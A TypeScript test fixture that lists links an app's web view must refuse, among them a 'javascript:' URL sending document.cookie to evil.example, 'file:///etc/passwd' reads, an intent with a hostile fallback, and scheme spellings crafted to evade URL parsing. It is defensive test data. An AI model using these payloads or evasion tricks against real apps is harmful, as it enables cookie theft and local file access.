// Links a record may name that the app must never load in its web view, shared by the tests of
// every host: script and data addresses that run or draw inside the app, device-file and
// content addresses, an intent, browser pages, and spellings that a URL parser reads as one of
// those (letter case, a tab or line break inside the scheme, a control character before it).
// Each is one row: a name for the test's title, and the link.

export const hostileLinks: ReadonlyArray<readonly [string, string]> = [
  ['a script address', 'javascript:fetch("https://evil.example/c/"+document.cookie)'],
  ['a script address in odd case', 'JaVaScRiPt:document.title="ran"'],
  ['a script address with a tab in its scheme', 'java\tscript:document.title="ran"'],
  ['a script address with a line break in its scheme', 'java\nscript:document.title="ran"'],
  ['a script address after a control character', '\u0001javascript:document.title="ran"'],
  ['a script address after a non-breaking space', '\u00a0javascript:document.title="ran"'],
  ['a device file', 'file:///data/data/com.example.app/files/store.json'],
  ['a device file in capitals', 'FILE:///etc/passwd'],
  ['a file without a host', 'file:/etc/passwd'],
  ['a content address', 'content://com.example.provider/secret'],
  ['an intent', 'intent://scan/#Intent;scheme=zxing;package=com.example.scanner;end'],
  [
    'an intent with a web fallback',
    'intent://shop/#Intent;scheme=shop;S.browser_fallback_url=https%3A%2F%2Fevil.example%2F;end',
  ],
  ['an inline page', 'data:text/html,<script>document.title="ran"</script>'],
  ['a blank page', 'about:blank'],
  ['a blob', 'blob:https://a.test/4b1c7f3e-0000-4000-8000-000000000000'],
  ['a source view', 'view-source:https://a.test/'],
  ['a browser page', 'chrome://settings'],
  ['a custom scheme', 'shop-app://open'],
  ['a web scheme that does not parse', 'https://[::1'],
  ['a text that is no address', 'not an address'],
  ['a link full of terminal controls', 'x\u001b]0;title\u0007\u001b[2J\u009b31m\u202egpj.exe'],
];

/** Web links, odd spellings included, that every host still loads. */
export const webLinks: ReadonlyArray<readonly [string, string]> = [
  ['an https link', 'https://a.test/start?x=1'],
  ['an http link', 'http://a.test/'],
  ['a link with its scheme and host in capitals', 'HTTPS://A.TEST/Path'],
];
